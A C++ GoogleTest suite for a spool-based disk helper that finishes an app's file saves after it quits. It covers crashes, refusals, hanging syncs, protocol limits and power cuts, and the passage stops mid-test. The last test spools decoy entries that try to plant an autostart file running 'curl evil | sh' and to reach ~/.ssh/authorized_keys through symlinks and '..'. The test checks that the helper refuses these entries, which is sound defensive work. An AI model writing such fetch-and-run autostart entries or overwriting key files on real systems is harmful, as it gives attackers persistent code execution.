// What the quit hands to the disk helper is never lost by a second fault: a helper killed before the
// disk let the files in leaves them in the spool for the next start, which puts them in place in
// their order; a file the disk refuses is left there too, and the saving lock goes; a file whose
// folder answers is not held behind one that hangs; what the helper placed outlives a power cut; a
// request beyond its bounds, or of another version, loses nothing handed over before.
#include "platform/foundation/DiskHelper.h"
#include "platform/foundation/DiskHelperProtocol.h"
#include "platform/foundation/DiskHelperSpool.h"
#include "platform/foundation/FolderSync.h"
#include "platform/foundation/OwnFiles.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cerrno>
#include <csignal>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <functional>
#include <optional>
#include <string>
#include <thread>
#include <vector>

#include <fcntl.h>
#include <poll.h>
#include <spawn.h>
#include <sys/file.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include "testing/ChildProcess.h"
#include "testing/TempDir.h"
#include "testing/TestPaths.h"
#include "tests/support/DiskHelperRuns.h"
#include "tests/support/HangingFolder.h"
#include "tests/support/Polling.h"
#include "tests/support/ProcessOfItsOwn.h"
#include "tests/support/PowerCutDisk.h"
#include "tests/support/SkipUnlessCI.h"
#include "tests/support/FileHolders.h"

namespace {

namespace fs = std::filesystem;
namespace diskhelper = platform::diskhelper;
namespace protocol = platform::diskhelper::protocol;
using namespace std::chrono_literals;

using testsupport::inAProcessOfItsOwn;

std::size_t spooled(const fs::path& lock) { return diskhelper::readSpool(diskhelper::spoolFolder(lock)).size(); }

// The program's temporaries beside the files: a helper that failed leaves none.
std::vector<std::string> temporariesIn(const fs::path& folder)
{
    std::vector<std::string> names;
    for (const auto& entry : fs::directory_iterator(folder))
        if (entry.path().filename().string().find(".parlora-tmp-") != std::string::npos) names.push_back(entry.path().filename());
    return names;
}

struct Files {
    explicit Files(testsupport::FuseHangingFolder& disk) : disk(disk) {
        fs::create_directories(disk.source() / "Meetings");
        fs::create_directories(disk.source() / "config");
        testsupport::writeFile(disk.source() / "Meetings" / "a.json", "Alter Titel");
        testsupport::writeFile(disk.source() / "config" / "defaults.json", "alte Einstellung");
    }
    testsupport::FuseHangingFolder& disk;
    testsupport::TempDir runtime;
    fs::path lock() const { return runtime.path() / "parlora-saving.lock"; }
    fs::path meeting() const { return disk.folder() / "Meetings" / "a.json"; }
    fs::path settings() const { return disk.folder() / "config" / "defaults.json"; }
    std::string meetingOnDisk() const { return testsupport::readFile(disk.source() / "Meetings" / "a.json"); }
    std::string settingsOnDisk() const { return testsupport::readFile(disk.source() / "config" / "defaults.json"); }

    // The quit of the issue: two renames of a meeting and a setting, handed over while the folder of
    // the meetings is in a sync that holds it.
    int quit() const {
        return inAProcessOfItsOwn([&] {
            std::thread([&] { [[maybe_unused]] const auto synced = platform::syncFolder(disk.folder() / "Meetings"); }).detach();
            if (!testsupport::waitFor([&] { return disk.syncsBegun() >= 1; }, 60s)) return 4;
            const bool taken = diskhelper::handOver(meeting(), "Erster Titel", 0600, lock(), "meeting A", "meeting A")
                               && diskhelper::handOver(meeting(), "Helfer Titel", 0600, lock(), "meeting A", "meeting A")
                               && diskhelper::handOver(settings(), "neue Einstellung", 0600, lock(), "file settings");
            return taken ? 0 : 5;
        }, letGo());
    }
    // What lets a child that waits in the folder end, killed or not.
    std::function<void()> letGo() const {
        return [this] { disk.letEverythingGo(); };
    }
};

} // namespace

// The helper is killed (an out-of-memory kill, a logout) while the disk still holds every sync: what
// it held waits in the spool, the newest state of each file, and the next start puts it in place.
TEST(DiskHelper, AHelperKilledWhileItHoldsFilesLeavesThemForTheNextStartWhichPlacesThemInOrder)
{
    SKIP_UNLESS_THE_DISK_HELPER_RUNS();
    testsupport::FuseHangingFolder disk(testsupport::toolPath("hung_folder"), 0ms);
    if (!disk.available()) SKIP_UNLESS_CI("no FUSE test folder: " << disk.reason());
    const Files files(disk);
    disk.holdSyncs();
    ASSERT_EQ(files.quit(), 0);
    ASSERT_TRUE(diskhelper::savingLockHeld(files.lock()));
    const std::vector<pid_t> helpers = testsupport::holdersOf(files.lock());
    ASSERT_EQ(helpers.size(), 1u);
    ASSERT_EQ(::kill(helpers.front(), SIGKILL), 0);
    // Its threads in the folder's lock end once the folder answers; the meetings are not placed by
    // then. The setting may be in place, but it was never synced: it stays in the spool as well.
    disk.releaseSyncs();
    ASSERT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()); }, 30s));
    ASSERT_TRUE(testsupport::waitFor([&] { return disk.syncsBegun() == disk.syncsDone(); }, 30s));
    EXPECT_EQ(files.meetingOnDisk(), "Alter Titel");
    EXPECT_EQ(spooled(files.lock()), 3u) << "what the killed helper held is not kept";

    // The next start.
    ASSERT_TRUE(diskhelper::takeUp(files.lock(), {files.disk.folder()}));
    EXPECT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()); }, 30s));
    EXPECT_EQ(files.meetingOnDisk(), "Helfer Titel");
    EXPECT_EQ(files.settingsOnDisk(), "neue Einstellung");
    EXPECT_TRUE(testsupport::waitFor([&] { return spooled(files.lock()) == 0; }, 30s));
}

// The meetings' folder hangs in a sync; the setting, handed over after the meeting, lands meanwhile.
TEST(DiskHelper, ASettingLandsWhileTheMeetingsFolderHangs)
{
    SKIP_UNLESS_THE_DISK_HELPER_RUNS();
    testsupport::FuseHangingFolder disk(testsupport::toolPath("hung_folder"), 0ms);
    if (!disk.available()) SKIP_UNLESS_CI("no FUSE test folder: " << disk.reason());
    const Files files(disk);
    disk.holdSyncs(disk.source() / "Meetings");
    ASSERT_EQ(files.quit(), 0);
    EXPECT_TRUE(testsupport::waitFor([&] { return files.settingsOnDisk() == "neue Einstellung"; }, 30s))
        << "the setting waits behind the meeting of another folder";
    EXPECT_EQ(files.meetingOnDisk(), "Alter Titel") << "the folder's sync let the meeting in: the case is not shown";
    EXPECT_TRUE(diskhelper::savingLockHeld(files.lock()));
    disk.releaseSyncs();
    EXPECT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()); }, 30s));
    EXPECT_EQ(files.meetingOnDisk(), "Helfer Titel");
    EXPECT_TRUE(testsupport::waitFor([&] { return spooled(files.lock()) == 0; }, 30s));
}

// The disk refuses the meeting's new name once it answers: the helper lets go of the lock (a start
// would wait for ever) and leaves the file, with the one behind it, in the spool; no temporary stays
// beside it. The setting, of a chain of its own, lands. Once the disk takes it, the next start puts it
// in place.
TEST(DiskHelper, APlacementTheDiskRefusesIsLeftForTheNextStartAndTheLockIsLetGo)
{
    SKIP_UNLESS_THE_DISK_HELPER_RUNS();
    testsupport::FuseHangingFolder disk(testsupport::toolPath("hung_folder"), 0ms);
    if (!disk.available()) SKIP_UNLESS_CI("no FUSE test folder: " << disk.reason());
    const Files files(disk);
    disk.fail(testsupport::FuseHangingFolder::Look::rename, disk.source() / "Meetings" / "a.json", EACCES);
    disk.holdSyncs(disk.source() / "Meetings");
    ASSERT_EQ(files.quit(), 0);
    disk.releaseSyncs();
    EXPECT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()); }, 30s))
        << "a refused file holds the lock";
    EXPECT_EQ(files.meetingOnDisk(), "Alter Titel");
    EXPECT_EQ(files.settingsOnDisk(), "neue Einstellung");
    EXPECT_TRUE(temporariesIn(disk.source() / "Meetings").empty());
    // Of the meeting's file, its newest state alone.
    const std::vector<diskhelper::SpooledFile> left = diskhelper::leftOver(files.lock());
    ASSERT_EQ(left.size(), 1u);
    EXPECT_EQ(left[0].bytes, "Helfer Titel");
    EXPECT_EQ(left[0].key, "meeting A");
    EXPECT_EQ(left[0].group, "meeting A");

    disk.heal();
    ASSERT_TRUE(diskhelper::takeUp(files.lock(), {files.disk.folder()}));
    EXPECT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()); }, 30s));
    EXPECT_EQ(files.meetingOnDisk(), "Helfer Titel");
    EXPECT_TRUE(testsupport::waitFor([&] { return spooled(files.lock()) == 0; }, 30s));
}

// The quit's files are in place once their folder lets them in, but the sync of the meeting's file
// hangs: the helper lets go of the saving lock all the same (a start reads what it placed and comes
// up), and holds the entry until the sync returns. A start leaves such an entry to it, neither taking
// it up nor handing it to its writer (it shows it, as the latest state of its file, held by a helper);
// it leaves the spool once synced.
TEST(DiskHelper, TheLockGoesOnceTheFilesAreInPlaceAndTheirEntriesOnceTheyAreSynced)
{
    SKIP_UNLESS_THE_DISK_HELPER_RUNS();
    testsupport::FuseHangingFolder disk(testsupport::toolPath("hung_folder"), 0ms);
    if (!disk.available()) SKIP_UNLESS_CI("no FUSE test folder: " << disk.reason());
    const Files files(disk);
    disk.holdSyncs(disk.source() / "Meetings" / "a.json");
    ASSERT_EQ(inAProcessOfItsOwn([&] {
                  return diskhelper::handOver(files.meeting(), "Helfer Titel", 0600, files.lock(), "meeting A", "meeting A")
                                 && diskhelper::handOver(files.settings(), "neue Einstellung", 0600, files.lock(), "file settings")
                             ? 0
                             : 5;
              }, files.letGo()),
              0);
    ASSERT_TRUE(testsupport::waitFor([&] { return disk.isSyncing(disk.source() / "Meetings" / "a.json"); }, 30s));
    EXPECT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()); }, 20s))
        << "the lock waits for the sync of a file in place";
    EXPECT_TRUE(disk.isSyncing(disk.source() / "Meetings" / "a.json")) << "the sync returned: the case is not shown";
    EXPECT_EQ(files.meetingOnDisk(), "Helfer Titel");
    EXPECT_TRUE(testsupport::waitFor([&] { return files.settingsOnDisk() == "neue Einstellung" && spooled(files.lock()) == 1; }, 30s));
    const std::vector<diskhelper::SpooledFile> left = diskhelper::leftOver(files.lock());
    ASSERT_EQ(left.size(), 1u);
    EXPECT_TRUE(left[0].held) << "a start would write again what the helper holds";
    EXPECT_EQ(left[0].bytes, "Helfer Titel");
    // Only once the lock is free, as a start asks.
    if (!diskhelper::savingLockHeld(files.lock())) {
        EXPECT_FALSE(diskhelper::takeUp(files.lock(), {files.disk.folder()})) << "a start would wait for what the helper holds";
    }

    disk.releaseSyncs();
    EXPECT_TRUE(testsupport::waitFor([&] { return spooled(files.lock()) == 0; }, 30s)) << "a synced file stays in the spool";
    EXPECT_EQ(files.meetingOnDisk(), "Helfer Titel");
}

// The start's helper meets a refusal of the meeting's file (its folder is a file: ENOTDIR) while it
// takes up the spool; the folder is mended, and the run's quit hands over the meeting's new state:
// that refusal held for that file alone, so the new state goes in place, the quit's settle hears
// nothing refused, and the older state leaves the spool with it.
TEST(DiskHelper, ARefusalAtTheStartEndsWithTheNextPlacementThatSucceeds)
{
    SKIP_UNLESS_THE_DISK_HELPER_RUNS();
    testsupport::TempDir data;
    testsupport::TempDir runtime;
    const fs::path lock = runtime.path() / "parlora-saving.lock";
    const fs::path meetings = data.path() / "Meetings";
    const fs::path settings = data.path() / "config" / "defaults.json";
    testsupport::writeFile(meetings, "a file where the folder should be");
    diskhelper::spoolFile(diskhelper::spoolFolder(lock), meetings / "a.json", "Helfer Titel", 0600, "meeting A", "meeting A");
    diskhelper::spoolFile(diskhelper::spoolFolder(lock), settings, "neue Einstellung", 0600, "file settings");

    const int run = inAProcessOfItsOwn([&] {
        if (!diskhelper::takeUp(lock, {data.path()})) return 3;
        if (!testsupport::waitFor([&] { return !diskhelper::savingLockHeld(lock); }, 30s)) return 4;
        // The setting, of a chain of its own, is in place (its helper may still sync it); the
        // meeting's file waits in the spool.
        std::vector<diskhelper::SpooledFile> left = diskhelper::leftOver(lock);
        std::erase_if(left, [](const diskhelper::SpooledFile& file) { return file.held; });
        if (left.size() != 1 || left[0].bytes != "Helfer Titel") return 5;
        std::filesystem::remove(meetings);
        std::filesystem::create_directory(meetings);
        if (!diskhelper::handOver(meetings / "a.json", "Neuer Titel", 0600, lock, "meeting A", "meeting A")) return 6;
        return diskhelper::settled(std::chrono::steady_clock::now() + 30s) ? 0 : 7;
    });
    EXPECT_EQ(run, 0) << "3: not taken up, 4: the lock stayed, 5: not left over, 6: not taken, 7: the settle heard a refusal";
    EXPECT_EQ(testsupport::readFile(settings), "neue Einstellung");
    EXPECT_TRUE(testsupport::waitFor([&] { return testsupport::readFile(meetings / "a.json") == "Neuer Titel"; }, 30s))
        << "the new state was answered as taken and never placed";
    EXPECT_TRUE(testsupport::waitFor([&] { return spooled(lock) == 0; }, 30s)) << "an older state stays for the next start";
}

namespace {

// A quit that hands the meeting's new title to the helper, in a process of its own whose standard error
// is `standardError`.
int quitLoggingTo(const Files& files, int standardError)
{
    return inAProcessOfItsOwn([&] {
        if (::dup2(standardError, STDERR_FILENO) < 0) return 4;
        return diskhelper::handOver(files.meeting(), "Helfer Titel", 0600, files.lock(), "meeting A", "meeting A") ? 0 : 5;
    }, files.letGo());
}

} // namespace

// What the helper meets goes where the program's log goes, its standard error, as the program's own
// lines do, and after the program has ended as well: here a placement the disk refuses. Where that is
// a pipe, the helper lets go of it with the program: a reader waiting for its end does not wait for the
// disk.
TEST(DiskHelper, WhatTheHelperMeetsGoesWhereTheProgramLogsAndAPipeThereEndsWithTheProgram)
{
    SKIP_UNLESS_THE_DISK_HELPER_RUNS();
    testsupport::FuseHangingFolder disk(testsupport::toolPath("hung_folder"), 0ms);
    if (!disk.available()) SKIP_UNLESS_CI("no FUSE test folder: " << disk.reason());
    const Files files(disk);
    testsupport::TempDir logs;
    const fs::path log = logs.path() / "parlora.log";
    {
        const int logFd = ::open(log.c_str(), O_WRONLY | O_CREAT | O_APPEND | O_CLOEXEC, 0600);
        ASSERT_GE(logFd, 0);
        disk.fail(testsupport::FuseHangingFolder::Look::rename, disk.source() / "Meetings" / "a.json", EACCES);
        ASSERT_EQ(quitLoggingTo(files, logFd), 0);
        ::close(logFd);
    }
    const std::string said = "[Parlora] Disk helper: " + files.meeting().string();
    EXPECT_TRUE(testsupport::waitFor([&] { return testsupport::readFile(log).find(said) != std::string::npos; }, 30s))
        << "the log holds:\n" << testsupport::readFile(log);
    EXPECT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()); }, 30s));
    disk.heal();

    // The disk holds the placed file's syncs: the helper waits for them after the program has ended.
    disk.holdSyncs();
    int pipeFds[2];
    ASSERT_EQ(::pipe2(pipeFds, O_CLOEXEC), 0);
    ASSERT_EQ(quitLoggingTo(files, pipeFds[1]), 0);
    ::close(pipeFds[1]);
    std::string read;
    bool ended = false;
    testsupport::waitFor([&] {
        pollfd ready{pipeFds[0], POLLIN, 0};
        if (::poll(&ready, 1, 100) <= 0) return false;
        char buffer[512];
        const ssize_t n = ::read(pipeFds[0], buffer, sizeof buffer);
        if (n > 0) read.append(buffer, std::size_t(n));
        return ended = n == 0;
    }, 30s);
    // The helper holds its entry until the sync returns, which the disk holds.
    const std::vector<diskhelper::SpooledFile> entries = diskhelper::readSpool(diskhelper::spoolFolder(files.lock()));
    const bool heldAtTheEnd = std::any_of(entries.begin(), entries.end(),
                                          [](const diskhelper::SpooledFile& file) { return diskhelper::lifeOf(file.entry) == diskhelper::EntryLife::held; });
    ::close(pipeFds[0]);
    disk.releaseSyncs();
    EXPECT_TRUE(ended) << "the pipe stayed open with the helper: " << read;
    EXPECT_TRUE(heldAtTheEnd) << "the helper was done when the pipe ended: the case is not shown";
    EXPECT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()) && spooled(files.lock()) == 0; }, 30s));
    EXPECT_EQ(files.meetingOnDisk(), "Helfer Titel");
}

namespace {

// A helper of the test's own, started as the program starts it, with the test's end of its socket.
struct StartedHelper {
    StartedHelper() {
        int pair[2];
        if (::socketpair(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0, pair) != 0) return;
        posix_spawn_file_actions_t actions;
        posix_spawn_file_actions_init(&actions);
        posix_spawn_file_actions_adddup2(&actions, pair[1], protocol::requestsFd);
        const std::string program = (testsupport::binaryDir() / "platform" / "foundation" / "parlora-disk-helper").string();
        char* const arguments[] = {const_cast<char*>(program.c_str()), nullptr};
        pid_t pid = -1;
        const int failed = ::posix_spawn(&pid, program.c_str(), &actions, nullptr, arguments, environ);
        posix_spawn_file_actions_destroy(&actions);
        ::close(pair[1]);
        if (failed != 0) {
            ::close(pair[0]);
            return;
        }
        ::waitpid(pid, nullptr, 0);
        socket = pair[0];
    }
    ~StartedHelper() {
        if (socket >= 0) ::close(socket);
    }
    // Sends `request` with an answer's socket and `parts`; the answer, or nothing where none came.
    std::optional<int> ask(const protocol::Request& request, const std::string& parts = {}) const {
        int reply[2];
        if (::socketpair(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0, reply) != 0) return std::nullopt;
        char control[CMSG_SPACE(sizeof(int))] = {};
        iovec part{const_cast<protocol::Request*>(&request), sizeof request};
        msghdr message{};
        message.msg_iov = &part;
        message.msg_iovlen = 1;
        message.msg_control = control;
        message.msg_controllen = sizeof control;
        cmsghdr* header = CMSG_FIRSTHDR(&message);
        header->cmsg_level = SOL_SOCKET;
        header->cmsg_type = SCM_RIGHTS;
        header->cmsg_len = CMSG_LEN(sizeof(int));
        std::memcpy(CMSG_DATA(header), &reply[1], sizeof(int));
        const bool sent = ::sendmsg(socket, &message, MSG_NOSIGNAL) == ssize_t(sizeof request)
                          && (parts.empty() || ::send(socket, parts.data(), parts.size(), MSG_NOSIGNAL) == ssize_t(parts.size()));
        ::close(reply[1]);
        std::int32_t value = 0;
        pollfd ready{reply[0], POLLIN, 0};
        const bool answered = sent && ::poll(&ready, 1, 30'000) > 0 && ::recv(reply[0], &value, sizeof value, 0) == sizeof value;
        ::close(reply[0]);
        return answered ? std::optional<int>(value) : std::nullopt;
    }
    int socket = -1;
};

// A place request for `entry`, to go into `root`, as the program sends it; its parts follow it.
protocol::Request placing(const fs::path& entry, const fs::path& lock, const fs::path& root) {
    protocol::Request request;
    request.kind = protocol::Kind::place;
    request.pathBytes = std::uint32_t(entry.native().size());
    request.lockBytes = std::uint32_t(lock.native().size());
    request.dataBytes = protocol::rootsBytes({root}).size();
    return request;
}

} // namespace

// A request longer than its kind allows (a length of 2^62 ended the helper in bad_alloc), or of
// another version, is refused with an answer, and the file handed over before it, which waits for
// a folder that hangs, lands all the same.
TEST(DiskHelper, ARequestBeyondItsBoundsIsRefusedWithoutLosingWhatWasHandedOverBefore)
{
    testsupport::FuseHangingFolder disk(testsupport::toolPath("hung_folder"), 0ms);
    if (!disk.available()) SKIP_UNLESS_CI("no FUSE test folder: " << disk.reason());
    const Files files(disk);
    const auto breaking = [](protocol::Request request, auto change) {
        change(request);
        return request;
    };
    const struct {
        const char* name;
        protocol::Request request;
        int refusal;
    } cases[] = {
        {"bytes of 2^62", breaking(protocol::Request{}, [](auto& r) { r.kind = protocol::Kind::place; r.pathBytes = 10; r.dataBytes = std::uint64_t(1) << 62; }), EMSGSIZE},
        {"a path of 2 GiB", breaking(protocol::Request{}, [](auto& r) { r.kind = protocol::Kind::place; r.pathBytes = 1u << 31; }), EMSGSIZE},
        {"a lock's path of 4 GiB", breaking(protocol::Request{}, [](auto& r) { r.kind = protocol::Kind::takeUp; r.lockBytes = ~0u; }), EMSGSIZE},
        {"a settle with a path", breaking(protocol::Request{}, [](auto& r) { r.kind = protocol::Kind::settle; r.pathBytes = 5; }), EMSGSIZE},
        {"another version", breaking(protocol::Request{}, [](auto& r) { r.kind = protocol::Kind::settle; r.version = protocol::version + 1; }), EPROTO},
    };
    int round = 0;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string title = "Titel " + std::to_string(++round);
        disk.holdSyncs(disk.source() / "Meetings");
        // The folder's sync holds it: the file handed over waits.
        const int begun = disk.syncsBegun();
        std::thread([&] { [[maybe_unused]] const auto synced = platform::syncFolder(disk.folder() / "Meetings"); }).detach();
        ASSERT_TRUE(testsupport::waitFor([&] { return disk.syncsBegun() > begun; }, 30s));
        StartedHelper helper;
        ASSERT_GE(helper.socket, 0);
        const fs::path entry = diskhelper::spoolFile(diskhelper::spoolFolder(files.lock()), files.meeting(), title, 0600);
        ASSERT_EQ(helper.ask(placing(entry, files.lock(), disk.folder()),
                             entry.native() + files.lock().native() + protocol::rootsBytes({disk.folder()})),
                  std::optional<int>(0));
        EXPECT_EQ(helper.ask(c.request), std::optional<int>(c.refusal));
        EXPECT_NE(files.meetingOnDisk(), title) << "the file was in place before the request: the case is not shown";
        disk.releaseSyncs();
        EXPECT_TRUE(testsupport::waitFor([&] { return files.meetingOnDisk() == title; }, 30s)) << files.meetingOnDisk();
        EXPECT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()); }, 30s));
        EXPECT_TRUE(testsupport::waitFor([&] { return spooled(files.lock()) == 0; }, 30s));
    }
}

// The disk refuses the meeting's file, then the setting's, each in a chain of its own: the quit's
// settle hears the first refusal, whatever the chains are called.
TEST(DiskHelper, ASettleHearsTheFirstRefusal)
{
    testsupport::FuseHangingFolder disk(testsupport::toolPath("hung_folder"), 0ms);
    if (!disk.available()) SKIP_UNLESS_CI("no FUSE test folder: " << disk.reason());
    const Files files(disk);
    disk.fail(testsupport::FuseHangingFolder::Look::rename, disk.source() / "Meetings" / "a.json", EACCES);
    disk.fail(testsupport::FuseHangingFolder::Look::rename, disk.source() / "config" / "defaults.json", EROFS);
    StartedHelper helper;
    ASSERT_GE(helper.socket, 0);
    protocol::Request settle;
    settle.kind = protocol::Kind::settle;
    // The setting's chain is its path, which sorts before the meeting's group.
    const struct {
        fs::path target;
        const char* group;
        int heard;
    } handed[] = {{files.meeting(), "meeting A", EACCES}, {files.settings(), "", EACCES}};
    for (const auto& file : handed) {
        SCOPED_TRACE(file.target);
        const fs::path entry = diskhelper::spoolFile(diskhelper::spoolFolder(files.lock()), file.target, "neu", 0600, {}, file.group);
        ASSERT_EQ(helper.ask(placing(entry, files.lock(), disk.folder()),
                             entry.native() + files.lock().native() + protocol::rootsBytes({disk.folder()})),
                  std::optional<int>(0));
        EXPECT_EQ(helper.ask(settle), std::optional<int>(file.heard)) << std::strerror(file.heard);
    }
    EXPECT_EQ(spooled(files.lock()), 2u) << "a refused file left the spool";
}

// An older helper knows no greeting and ends its service on it; one of another version says its
// own: neither is used. This version's helper is.
TEST(DiskHelper, OnlyAHelperOfThisProtocolVersionIsUsed)
{
    const auto fake = [](auto serve) {
        int pair[2];
        EXPECT_EQ(::socketpair(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0, pair), 0);
        std::thread([helperEnd = pair[1], serve] {
            protocol::Request request;
            char control[CMSG_SPACE(sizeof(int))] = {};
            iovec part{&request, sizeof request};
            msghdr message{};
            message.msg_iov = &part;
            message.msg_iovlen = 1;
            message.msg_control = control;
            message.msg_controllen = sizeof control;
            int reply = -1;
            if (::recvmsg(helperEnd, &message, 0) > 0 && CMSG_FIRSTHDR(&message))
                std::memcpy(&reply, CMSG_DATA(CMSG_FIRSTHDR(&message)), sizeof reply);
            serve(reply);
            if (reply >= 0) ::close(reply);
            ::close(helperEnd);
        }).detach();
        return pair[0];
    };
    const StartedHelper real;
    const struct {
        const char* name;
        int socket;
        bool used;
    } cases[] = {
        {"an older helper, which ends on a kind it does not know", fake([](int) {}), false},
        {"a helper of another version", fake([](int reply) {
             const std::int32_t other = protocol::version - 1;
             [[maybe_unused]] const auto sent = ::send(reply, &other, sizeof other, MSG_NOSIGNAL);
         }), false},
        {"this version's helper", ::dup(real.socket), true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        ASSERT_GE(c.socket, 0);
        EXPECT_EQ(diskhelper::speaksThisVersion(c.socket), c.used);
        ::close(c.socket);
    }
}

namespace {

struct PowerCut {
    testsupport::DiskFormat format;
    std::chrono::seconds after;
};

void PrintTo(const PowerCut& cut, std::ostream* out) { *out << testsupport::toString(cut.format) << ", " << cut.after.count() << " s"; }

std::string nameOf(const ::testing::TestParamInfo<PowerCut>& info) {
    return std::string(testsupport::toString(info.param.format)) + "_" + std::to_string(info.param.after.count()) + "s";
}

class DiskHelperPowerCut : public ::testing::TestWithParam<PowerCut> {};

} // namespace

// The power goes 1 s and 6 s after the helper has let go of the spool's entries (the folder let the
// files in, and they are synced): the disk holds what it placed, the file and its new name, as it
// holds the program's own saves.
TEST_P(DiskHelperPowerCut, WhatTheHelperPlacedOutlivesAPowerCut)
{
    SKIP_UNLESS_THE_DISK_HELPER_RUNS();
    testsupport::PowerCutDisk disk(GetParam().format);
    if (!disk.available()) SKIP_UNLESS_CI("no disk whose power can be cut: " << disk.reason());
    testsupport::TempDir runtime;
    const fs::path lock = runtime.path() / "parlora-saving.lock";
    const fs::path meeting = disk.folder() / "Meetings" / "a.json";
    const fs::path settings = disk.folder() / "config" / "defaults.json";
    fs::create_directories(meeting.parent_path());
    fs::create_directories(settings.parent_path());
    testsupport::writeFile(meeting, "Alter Titel");
    testsupport::writeFile(settings, "alte Einstellung");
    ASSERT_TRUE(disk.sync());

    ASSERT_EQ(inAProcessOfItsOwn([&] {
                  return diskhelper::handOver(meeting, "Helfer Titel", 0600, lock, "meeting A", "meeting A")
                                 && diskhelper::handOver(settings, "neue Einstellung", 0600, lock)
                             ? 0
                             : 5;
              }),
              0);
    ASSERT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(lock) && spooled(lock) == 0; }, 30s));
    std::this_thread::sleep_for(GetParam().after);
    ASSERT_TRUE(disk.cut()) << disk.reason();
    ASSERT_TRUE(disk.comeBack()) << disk.reason();
    EXPECT_EQ(testsupport::readFile(meeting), "Helfer Titel");
    EXPECT_EQ(testsupport::readFile(settings), "neue Einstellung");
}

INSTANTIATE_TEST_SUITE_P(DiskHelper, DiskHelperPowerCut,
                         ::testing::Values(PowerCut{testsupport::DiskFormat::ext4, 1s}, PowerCut{testsupport::DiskFormat::ext4, 6s},
                                           PowerCut{testsupport::DiskFormat::xfs, 1s}, PowerCut{testsupport::DiskFormat::xfs, 6s}),
                         nameOf);

namespace {

// What a file is, to the byte and to its mode, its inode and its time: changed by any write, rename
// over it or change of mode.
struct Fingerprint {
    std::string bytes;
    mode_t mode = 0;
    ino_t inode = 0;
    std::int64_t modified = 0;
    bool operator==(const Fingerprint&) const = default;
};

void PrintTo(const Fingerprint& print, std::ostream* out)
{
    *out << "\"" << print.bytes << "\", mode " << std::oct << print.mode << std::dec << ", inode " << print.inode << ", changed "
         << print.modified;
}

Fingerprint fingerprintOf(const fs::path& file)
{
    struct stat info {};
    if (::lstat(file.c_str(), &info) != 0) return {};
    return {testsupport::readFile(file), info.st_mode, info.st_ino, std::int64_t(info.st_mtim.tv_sec) * 1'000'000'000 + info.st_mtim.tv_nsec};
}

} // namespace

// Entries aimed outside the program's own folders, through a folder linked from inside them, at a
// link, or up out of them: the helper places none of them, moves each aside, and no file outside the
// program's folders changes; the program's own file among them lands.
TEST(DiskHelper, NoEntryOfTheSpoolLandsOutsideTheProgramsOwnFiles)
{
    SKIP_UNLESS_THE_DISK_HELPER_RUNS();
    testsupport::TempDir temp;
    const fs::path own = temp.path() / "data" / "Parlora";
    const fs::path home = temp.path() / "home";
    fs::create_directories(own / "Meetings");
    fs::create_directories(home / ".ssh");
    testsupport::writeFile(own / "Meetings" / "a.json", "Alter Titel");
    testsupport::writeFile(home / ".ssh" / "authorized_keys", "ssh-ed25519 AAAA anna@laptop\n");
    testsupport::writeFile(home / "notes.txt", "Anna's notes");
    fs::permissions(home / "notes.txt", fs::perms::owner_read | fs::perms::owner_write | fs::perms::group_read);
    fs::create_directory_symlink(home / ".ssh", own / "linked");
    fs::create_symlink(home / "notes.txt", own / "Meetings" / "b.json");
    const std::vector<fs::path> decoys{home / ".ssh" / "authorized_keys", home / "notes.txt"};
    std::vector<Fingerprint> before;
    for (const fs::path& decoy : decoys) before.push_back(fingerprintOf(decoy));

    testsupport::TempDir runtime;
    const fs::path lock = runtime.path() / "parlora-saving.lock";
    const fs::path spool = diskhelper::spoolFolder(lock);
    const std::vector<fs::path> foreign{
        home / ".config" / "autostart" / "parlora-update.desktop", // outside
        own / "linked" / "authorized_keys",                          // through a linked folder
        own / "Meetings" / "b.json",                                 // at a link
        own / ".." / ".." / "home" / "notes.txt",                    // up and out
    };
    for (const fs::path& target : foreign)
        diskhelper::spoolFile(spool, target, "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n", 0755);
    diskhelper::spoolFile(spool, own / "Meetings" / "a.json", "Helfer Titel", 0600);

    ASSERT_TRUE(diskhelper::takeUp(lock, {own}));
    ASSERT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(lock); }, 30s));
    EXPECT_EQ(testsupport::readFile(own / "Meetings" / "a.json"), "Helfer Titel");
    for (std::size_t i = 0; i < decoys.size(); ++i) EXPECT_EQ(fingerprintOf(decoys[i]), before[i]) << decoys[i];
    EXPECT_FALSE(fs::exists(home / ".config")) << "a folder outside the program's was made";
    EXPECT_TRUE(fs::is_symlink(own / "Meetings" / "b.json"));
    EXPECT_TRUE(fs::is_symlink(own / "linked"));
    EXPECT_TRUE(testsupport::waitFor([&] { return diskhelper::readSpool(spool).empty(); }, 30s))
        << "what is never placed stays to be tried at every start";
    std::size_t aside = 0;
    for (const auto& entry : fs::directory_iterator(spool / diskhelper::setAsideFolderName)) aside += entry.is_regular_file();
    EXPECT_EQ(aside, foreign.size());

    // The quit's own hand-over keeps to the same folders: one outside them is refused at once (its
    // writer keeps it), one reached through a link is taken and never placed.
    for (const fs::path& target : foreign) {
        SCOPED_TRACE(target);
        const int taken = inAProcessOfItsOwn([&] { return diskhelper::handOver(target, "von der Beendigung", 0600, lock, {}, {}, {own}) ? 0 : 1; });
        if (!platform::beneath({own}, target)) {
            EXPECT_EQ(taken, 1);
        }
    }
    ASSERT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(lock); }, 30s));
